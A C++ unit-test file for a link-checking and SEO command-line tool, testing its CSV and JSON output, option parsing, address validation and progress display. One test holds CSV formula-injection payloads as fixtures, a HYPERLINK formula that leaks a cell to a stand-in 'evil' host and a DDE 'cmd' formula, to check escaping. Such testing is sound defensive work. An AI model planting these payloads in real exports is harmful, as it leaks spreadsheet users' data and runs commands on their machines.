// The headless outputs: CSV in the window's export bytes, typed JSON and JSON Lines of the
// same rows, the command options.

#include "cli/CliOptions.h"
#include "cli/Progress.h"
#include "cli/TableOutput.h"
#include "core/CheckedLink.h"
#include "core/CsvFile.h"
#include "core/StringTable.h"

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include <fcntl.h>
#include <poll.h>
#include <unistd.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <map>
#include <sstream>

namespace veltrane {

namespace {

// Binary mode keeps CR LF pairs and control bytes as they are on disk, which the byte comparisons
// below rely on. A path that cannot be opened gives an empty string, the same as an empty file.
std::string Slurp(const std::filesystem::path& path) {
    std::ifstream in(path, std::ios::binary);
    std::stringstream text;
    text << in.rdbuf();
    return text.str();
}

// Row 0 serves as the titles and every row has four cells, matching the four columns of the table
// it is copied into. Between them the cells hold markup, quotes, commas, a line break, Ctrl-Z, a
// lone 0xE9 byte that is not valid UTF-8, and a three-byte UTF-8 character.
const std::vector<std::vector<std::string>> kRows = {
    {"", "Page Title", "URL", "PageRank"},
    {"", "<b>garden tools</b>", "<b>About 1,230 results</b>", ""},
    {"1", "5\" disk", "say \"hi\", then", "a<b"},
    {"\x1A" "x", "line\r\nbreak", "two<BR>lines, here", "x<i>y</i>z"},
    {"", "caf\xE9 latin-1", "\xE2\x80\x99 utf-8", ""},
};

std::filesystem::path TempPath(const std::string& name) {
    // The process id keeps test processes running at the same time apart. Within one process the
    // same name gives the same path, so a test removes its file when it is done with it. Nothing
    // is created here.
    return std::filesystem::temp_directory_path() / ("veltrane-cli-" + std::to_string(::getpid()) + "-" + name);
}

} // namespace

TEST(TableOutputTest, CsvIsTheExportByteForByte) {
    // The table takes columns before rows, in its constructor as in SetCell(c, r), while kRows is
    // indexed row first.
    StringTable table(4, static_cast<int>(kRows.size()));
    for (int r = 0; r < table.RowCount(); ++r)
        for (int c = 0; c < 4; ++c)
            table.SetCell(c, r, kRows[static_cast<std::size_t>(r)][static_cast<std::size_t>(c)]);
    const auto exported = TempPath("export.csv");
    const auto streamed = TempPath("stream.csv");
    // The streamed side below gets the same raw cells, so the files can match only if TableOutput
    // removes markup just as this export does.
    WriteCsvFile(table, exported.string(), CsvMarkup::Remove);
    {
        // The titles go in through the constructor, so the loop starts at row 1; starting at 0
        // would write them twice. The empty second argument of WriteRow is the JSON record, which
        // a CSV does not need.
        TableOutput out(streamed.string(), OutputFormat::Csv, kRows[0]);
        for (std::size_t r = 1; r < kRows.size(); ++r)
            out.WriteRow(kRows[r], "");
        out.Finish();
    }
    EXPECT_EQ(Slurp(streamed), Slurp(exported));
    std::filesystem::remove(exported);
    std::filesystem::remove(streamed);
}

namespace {

// Checked links of every kind, with and without their details.
std::vector<CheckedLink> SampleLinks() {
    // The fields are set by position: address, checked or not, status, link text, PageRank,
    // details. The 0xE9 byte is there for the JSON, which must be UTF-8, and the tags for the
    // markup removal.
    CheckedLink ok{"http://a.test/1", true, LinkStatus::OK, "caf\xE9 <b>tools</b>", 4, {}};
    // Also by position: HTTP status, final address, rel values, robots values, link type, anchor
    // text. Reordering the struct would break these values without always failing to compile.
    ok.details = {200, "http://a.test/final", {"nofollow", "ugc"}, {"noindex", "nofollow"}, LinkType::Image, "Banner"};
    CheckedLink duplicate{"http://a.test/2", true, LinkStatus::Duplicate, "", std::nullopt, {}};
    CheckedLink missing{"http://b.test/", true, LinkStatus::LinkNotFound, "", std::nullopt, {}};
    missing.details.httpStatus = 404;
    // The false marks a link that was not checked, so its OK must not show: the test below expects
    // null in the JSON and an empty cell in the CSV.
    CheckedLink unchecked{"http://c.test/", false, LinkStatus::OK, "", std::nullopt, {}};
    return {ok, duplicate, missing, unchecked};
}

// Each line has to be a complete JSON value, and an empty line between records would make parse
// throw. The line end after the last record adds no extra row, because getline finds nothing after
// it.
nlohmann::json ReadJsonLines(const std::string& text) {
    nlohmann::json rows = nlohmann::json::array();
    std::istringstream lines(text);
    for (std::string line; std::getline(lines, line);)
        rows.push_back(nlohmann::json::parse(line));
    return rows;
}

} // namespace

TEST(TableOutputTest, JsonAndJsonLinesHoldTheTypedRowsOfTheCsv) {
    for (const bool details : {false, true}) {
        const auto links = SampleLinks();
        std::map<OutputFormat, std::string> written;
        // One path serves the three formats in turn; each round reads its file into the map and
        // removes it before the next one starts.
        for (const OutputFormat format : {OutputFormat::Csv, OutputFormat::Json, OutputFormat::JsonLines}) {
            const auto path = TempPath("links");
            {
                TableOutput out(path.string(), format, LinkCheckTitles(details));
                // Every link is handed over both as cells and as a JSON record, and the format
                // decides which of the two is written. That is why the three files can be compared
                // row by row.
                for (const CheckedLink& link : links)
                    out.WriteRow(LinkCheckCells(link, details), LinkCheckJson(link, details));
                out.Finish();
            }
            written[format] = Slurp(path);
            std::filesystem::remove(path);
        }
        const auto array = nlohmann::json::parse(written[OutputFormat::Json]);
        EXPECT_EQ(ReadJsonLines(written[OutputFormat::JsonLines]), array);
        ASSERT_EQ(array.size(), links.size());
        // The size given here does not matter, since reading widens and lengthens the table to fit
        // the text.
        StringTable csv(1, 1);
        ReadCsvText(csv, written[OutputFormat::Csv]);
        // The extra row is the titles: 4 links give 5 rows, and link i stands in CSV row i + 1.
        ASSERT_EQ(csv.RowCount(), static_cast<int>(links.size()) + 1);
        for (std::size_t i = 0; i < links.size(); ++i) {
            EXPECT_EQ(array[i]["url"], csv.Cell(0, static_cast<int>(i) + 1));
            // Four keys are there in both modes, and details add six: httpStatus, finalUrl, rel,
            // robots, linkType and anchorText. A value that is not known stays as a null key, so
            // the count is the same for every link.
            EXPECT_EQ(array[i].size(), details ? 10u : 4u);
        }
        EXPECT_EQ(array[0]["status"], "OK");
        EXPECT_EQ(array[0]["linkText"], "caf\xEF\xBF\xBD tools") << "markup goes, a byte that is not UTF-8 is U+FFFD";
        EXPECT_EQ(array[0]["pageRank"], 4);
        EXPECT_TRUE(array[1]["pageRank"].is_null()) << "the cell shows -";
        // Cell takes the column first: column 3 is the PageRank and row 2 is links[1], the
        // duplicate without a rank.
        EXPECT_EQ(csv.Cell(3, 2), "-");
        EXPECT_EQ(array[2]["status"], "Link Not Found");
        EXPECT_TRUE(array[3]["status"].is_null()) << "not checked";
        EXPECT_EQ(csv.Cell(1, 4), "");
        // The keys read from here on exist only with details, and operator[] on a const JSON
        // object must not be given a key that is missing.
        if (!details) continue;
        EXPECT_EQ(array[0]["httpStatus"], 200);
        EXPECT_EQ(array[0]["finalUrl"], "http://a.test/final");
        EXPECT_EQ(array[0]["rel"], nlohmann::json({"nofollow", "ugc"}));
        EXPECT_EQ(array[0]["robots"], nlohmann::json({"noindex", "nofollow"}));
        EXPECT_EQ(array[0]["linkType"], "image");
        EXPECT_EQ(array[0]["anchorText"], "Banner");
        // Joining four cells with | checks them in one comparison. It also pins the separators
        // inside a cell: a space between rel values, a comma between robots values.
        EXPECT_EQ(csv.Cell(6, 1) + "|" + csv.Cell(7, 1) + "|" + csv.Cell(8, 1) + "|" + csv.Cell(9, 1),
                  "nofollow ugc|noindex,nofollow|image|Banner");
        EXPECT_EQ(array[2]["httpStatus"], 404);
        EXPECT_TRUE(array[2]["finalUrl"].is_null() && array[2]["linkType"].is_null() && array[2]["anchorText"].is_null());
        // A list without values is an empty array and not null, unlike the single values checked
        // above.
        EXPECT_EQ(array[2]["rel"], nlohmann::json::array());
    }
}

TEST(TableOutputTest, RowsWithoutARecordAreInTheCsvOnly) {
    const auto path = TempPath("rows.json");
    {
        TableOutput out(path.string(), OutputFormat::Json, {"A"});
        // An empty record leaves the row out of the JSON altogether. It must not leave a stray
        // comma or a null either, which the parsed comparison below would show.
        out.WriteRow({"<b>header</b>"}, "");
        out.WriteRow({"1"}, "{\"a\":1}");
        out.Finish();
    }
    EXPECT_EQ(nlohmann::json::parse(Slurp(path)), nlohmann::json::parse("[{\"a\":1}]"));
    std::filesystem::remove(path);

    const auto empty = TempPath("empty.json");
    // An output without rows still has to be valid JSON, so Finish must write an empty array; an
    // empty file would not parse. The file is complete once Finish returns, while the writer still
    // exists.
    TableOutput none(empty.string(), OutputFormat::Json, {"A"});
    none.Finish();
    EXPECT_EQ(nlohmann::json::parse(Slurp(empty)), nlohmann::json::array());
    std::filesystem::remove(empty);
}

// Cells from pages that a spreadsheet would run, and cells that only look like it.
TEST(TableOutputTest, FormulasAreEscapedOnlyWhenAsked) {
    const std::vector<std::string> titles = {"URL", "Link Text"};
    const std::vector<std::vector<std::string>> rows = {
        {"http://a.test/", "=HYPERLINK(\"http://evil.test/?leak=\"&A1,\"x\")"},
        {"http://b.test/", "=cmd|' /C calc'!A0"},
        {"+1+1", "-2+3"},
        {"@SUM(A1:A9)", "\tx"},
        {"-5", "+3.5"},
        {"-1,234", "-"},
        {"plain", "a=b"},
    };
    // Writes all the rows with escaping on or off and returns the bytes of the file. Reading it
    // back before the writer is destroyed works because Finish has already put the file in place.
    const auto write = [&](bool escape) {
        const auto path = TempPath(escape ? "escaped.csv" : "verbatim.csv");
        TableOutput out(path.string(), OutputFormat::Csv, titles, escape);
        for (const auto& row : rows)
            out.WriteRow(row, "");
        out.Finish();
        const std::string text = Slurp(path);
        std::filesystem::remove(path);
        return text;
    };
    // Without escaping only the CSV quoting acts: a cell with a comma or a quote is wrapped and
    // its quotes doubled, so -1,234 gains quotes while -2+3 stays bare.
    EXPECT_EQ(write(false), "URL,Link Text\r\n"
                            "http://a.test/,\"=HYPERLINK(\"\"http://evil.test/?leak=\"\"&A1,\"\"x\"\")\"\r\n"
                            "http://b.test/,=cmd|' /C calc'!A0\r\n"
                            "+1+1,-2+3\r\n"
                            "@SUM(A1:A9),\tx\r\n"
                            "-5,+3.5\r\n"
                            "\"-1,234\",-\r\n"
                            "plain,a=b\r\n");
    // The apostrophe goes before the first character of the cell, inside the CSV quotes where
    // there are any. Plain numbers such as -5, +3.5 and -1,234 and a lone - stay as they are, but
    // -2+3 starts like a number and is not one, so it is escaped. In a=b the equals sign is not at
    // the start.
    EXPECT_EQ(write(true), "URL,Link Text\r\n"
                           "http://a.test/,\"'=HYPERLINK(\"\"http://evil.test/?leak=\"\"&A1,\"\"x\"\")\"\r\n"
                           "http://b.test/,'=cmd|' /C calc'!A0\r\n"
                           "'+1+1,'-2+3\r\n"
                           "'@SUM(A1:A9),'\tx\r\n"
                           "-5,+3.5\r\n"
                           "\"-1,234\",-\r\n"
                           "plain,a=b\r\n");
}

// A terminal gets the control bytes of web text as \xNN; a file gets them as they are.
TEST(TableOutputTest, CsvToATerminalShowsControlBytes) {
    // A pseudo-terminal stands in for the user's screen: what is written to its terminal side can
    // be read back from the master. O_NOCTTY keeps it from becoming the controlling terminal of
    // the test process.
    const int master = ::posix_openpt(O_RDWR | O_NOCTTY);
    ASSERT_GE(master, 0);
    // Access has to be granted and the lock taken off before the terminal side can be opened by
    // name.
    ASSERT_EQ(::grantpt(master), 0);
    ASSERT_EQ(::unlockpt(master), 0);
    const int terminal = ::open(::ptsname(master), O_RDWR | O_NOCTTY);
    ASSERT_GE(terminal, 0);
    // The copy allows standard output to be put back afterwards; without it the test runner's own
    // output would keep going to the pseudo-terminal.
    const int savedStdout = ::dup(STDOUT_FILENO);
    ::dup2(terminal, STDOUT_FILENO);
    {
        // The name - means standard output, so the redirection has to last until this writer has
        // finished and is gone.
        TableOutput out("-", OutputFormat::Csv, {"URL", "Link Text"});
        out.WriteRow({"http://a.test/", "red\x1B[31mtext\x07 del\x7F"}, "");
        out.Finish();
    }
    ::dup2(savedStdout, STDOUT_FILENO);
    ::close(savedStdout);
    std::string shown;
    char buffer[4096];
    pollfd ready{master, POLLIN, 0};
    // The text may arrive in several pieces, so reading goes on until the end of the row is seen.
    // If the bytes are not shown as \xNN, "7F" never comes, and the 500 ms limit ends the loop
    // instead of letting read block forever.
    while (::poll(&ready, 1, 500) > 0) {
        const ssize_t n = ::read(master, buffer, sizeof buffer);
        if (n <= 0) break;
        shown.append(buffer, static_cast<std::size_t>(n));
        if (shown.find("del") != std::string::npos && shown.find("7F") != std::string::npos) break;
    }
    ::close(terminal);
    ::close(master);
    // This looks for the row inside the text instead of comparing it all, because the titles come
    // first and a terminal may change line ends on the way through.
    EXPECT_NE(shown.find("http://a.test/,red\\x1B[31mtext\\x07 del\\x7F"), std::string::npos) << shown;
    EXPECT_EQ(shown.find('\x1B'), std::string::npos);

    const auto path = TempPath("control.csv");
    {
        TableOutput out(path.string(), OutputFormat::Csv, {"Link Text"});
        out.WriteRow({"red\x1B[31m"}, "");
        out.Finish();
    }
    EXPECT_EQ(Slurp(path), "Link Text\r\nred\x1B[31m\r\n");
    std::filesystem::remove(path);
}

TEST(TableOutputTest, UnwritablePlacesFailAtOnceAndUnfinishedFilesLeaveTheOldOne) {
    // A missing folder and a path that is itself a folder both have to throw from the constructor,
    // before any row has been produced.
    EXPECT_THROW(TableOutput("/nonexistent-folder/x.csv", OutputFormat::Csv, {"URL"}), OutputError);
    EXPECT_THROW(TableOutput(std::filesystem::temp_directory_path().string(), OutputFormat::Csv, {"URL"}),
                 OutputError);
    const auto path = TempPath("old.csv");
    // The unnamed stream closes at the end of this statement, so "old" is on disk before the
    // writer opens.
    std::ofstream(path) << "old";
    {
        TableOutput out(path.string(), OutputFormat::Csv, {"URL"});
        out.WriteRow({"http://x.test/"}, "");
    } // dropped without Finish
    EXPECT_EQ(Slurp(path), "old");
    std::filesystem::remove(path);
}

TEST(CliOptionsTest, ParsesEachCommandAndRefusesWhatDoesNotFit) {
    auto o = ParseCliOptions("deeplink", {"http://site.test", "-o", "out.csv", "--workers=7", "--each-page",
                                          "--format", "json", "--per-host", "3", "-q"});
    EXPECT_EQ(o.error, "");
    EXPECT_EQ(o.input, "http://site.test");
    EXPECT_EQ(o.output, "out.csv");
    EXPECT_EQ(o.workers, 7);
    EXPECT_EQ(o.perHost, 3);
    EXPECT_TRUE(o.eachPage && o.quiet);
    EXPECT_EQ(o.format, OutputFormat::Json);

    o = ParseCliOptions("keywords", {});
    EXPECT_EQ(o.error, "");
    EXPECT_EQ(o.input, "-");
    EXPECT_EQ(o.pauseMs, 500u);
    EXPECT_EQ(o.workers, 50);

    EXPECT_TRUE(ParseCliOptions("deeplink", {"s.test", "--details"}).details);
    o = ParseCliOptions("backlinks", {"export.csv", "--site", "http://s.test", "--details"});
    EXPECT_EQ(o.error, "");
    EXPECT_TRUE(o.details);
    EXPECT_EQ(o.site, "http://s.test");

    o = ParseCliOptions("backlinks", {"export.csv", "--db=postgresql://me@db/h", "--compare-last", "--changes", "c.csv",
                                      "--fail-on-lost"});
    EXPECT_EQ(o.error, "");
    EXPECT_EQ(o.db, "postgresql://me@db/h");
    EXPECT_TRUE(o.compareLast && o.failOnLost && !o.noHistory);
    EXPECT_EQ(o.changes, "c.csv");

    const struct {
        const char* command;
        std::vector<std::string> args;
    } refused[] = {
        {"deeplink", {}},
        {"deeplink", {"a", "b"}},
        {"deeplink", {"s.test", "--workers", "0"}},
        {"deeplink", {"s.test", "--workers", "1001"}},
        {"deeplink", {"s.test", "--workers", "ten"}},
        {"deeplink", {"s.test", "--workers"}},
        {"deeplink", {"s.test", "--format", "xml"}},
        {"deeplink", {"s.test", "--format", "JSONL"}},
        {"keywords", {"--each-page"}},
        {"keywords", {"a", "b"}},
        {"keywords", {"-o", ""}},
        {"backlinks", {}},
        {"backlinks", {"f", "--bogus"}},
        {"keywords", {"--fail-on-lost"}},
        {"backlinks", {"f", "--no-history", "--compare-last"}},
        {"backlinks", {"f", "--no-history", "--fail-on-lost"}},
        {"deeplink", {"s", "--changes"}},
        {"deeplink", {"s", "--db", ""}},
    };
    for (const auto& c : refused)
        EXPECT_NE(ParseCliOptions(c.command, c.args).error, "") << c.command << " " << c.args.size();
}

// A site address is an http(s) address with a host, or a bare host as the deep link window
// takes it; anything else is a usage error before any work.
TEST(CliOptionsTest, SiteAddressesNeedAHost) {
    // A bare name needs a dot or a port to count as a host: site.test and localhost:8180 pass,
    // site does not. The scheme may be in any case, but spaces and a user name are refused.
    const struct {
        const char* text;
        bool site;
    } cases[] = {
        {"http://site.test", true},       {"HTTPS://Site.Test:8443/shop?x=1", true},
        {"site.test", true},              {"www.site.test/path", true},
        {"localhost:8180", true},         {"not a url", false},
        {"ftp://site.test", false},       {"http://", false},
        {"http:///path", false},          {"site", false},
        {"http://site.test/a b", false},  {"mailto:me@site.test", false},
        {"", false},                      {"http://user@site.test", false},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(IsSiteAddress(c.text), c.site) << c.text;
        // The same text goes in as deeplink's input and as backlinks' --site, so both commands
        // must apply the rule that IsSiteAddress gives.
        const auto deeplink = ParseCliOptions("deeplink", {c.text});
        const auto backlinks = ParseCliOptions("backlinks", {"export.csv", "--site", c.text});
        if (c.site) {
            EXPECT_EQ(deeplink.error, "") << c.text;
            EXPECT_EQ(backlinks.error, "") << c.text;
        } else {
            EXPECT_NE(deeplink.error, "") << c.text;
            EXPECT_NE(backlinks.error, "") << c.text;
        }
    }
}

// Each command's help names every option it takes, the source options too.
TEST(CliOptionsTest, HelpListsEveryOptionOfTheCommand) {
    // The space after --search matters: without it the search would already be satisfied by
    // --search-host. The last entry is a phrase the help must contain, not an option.
    const std::vector<std::string> everywhere = {"-o FILE", "--format", "--quiet", "--search-host", "--link-index-host",
                                                 "--pagerank-host", "--authority", "--search ", "--openpagerank-url",
                                                 "--serpapi-url", "--serper-url", "3 incomplete"};
    const std::map<std::string, std::vector<std::string>> own = {
        {"keywords", {"--pause-ms"}},
        {"deeplink", {"--workers", "--per-host", "--each-page", "--occurrences"}},
        {"backlinks", {"--workers", "--per-host", "--each-page", "--occurrences", "--site", "--details"}},
    };
    for (const auto& [command, options] : own) {
        const std::string help = CliUsageText(command);
        for (const auto* list : {&everywhere, &options})
            for (const std::string& option : *list)
                EXPECT_NE(help.find(option), std::string::npos) << command << " lacks " << option;
    }
}

// Progress stops short of 100 % until the run says its work is complete.
TEST(ProgressTest, HundredPercentOnlyAtTheEnd) {
    for (const bool complete : {false, true}) {
        std::FILE* out = std::tmpfile();
        ASSERT_NE(out, nullptr);
        {
            // The inner block destroys the progress object before the file is read, so anything it
            // writes on its way out is included.
            Progress progress("checking", Progress::Style::Lines, out);
            // The last update is 62 of 62, which on its own must not print 100%; only Complete may
            // do that.
            for (std::size_t done = 1; done <= 62; ++done)
                progress.Update(done, 62);
            if (complete) progress.Complete();
        }
        std::rewind(out);
        std::string text(4096, '\0');
        text.resize(std::fread(text.data(), 1, text.size(), out));
        std::fclose(out);
        // 56 of 62 is 90.3%, shown as 90%, and 55 of 62 is only 88.7%, so 56 is the first count to
        // reach 90.
        EXPECT_NE(text.find("checking: 90% (56 of 62)"), std::string::npos) << text;
        // Comparing the two truth values checks both directions: 100% must appear after Complete
        // and must be absent without it.
        EXPECT_EQ(text.find("100%") != std::string::npos, complete) << text;
        if (complete) {
            EXPECT_NE(text.find("checking: 100% (62 of 62)"), std::string::npos) << text;
        }
    }
}

} // namespace veltrane
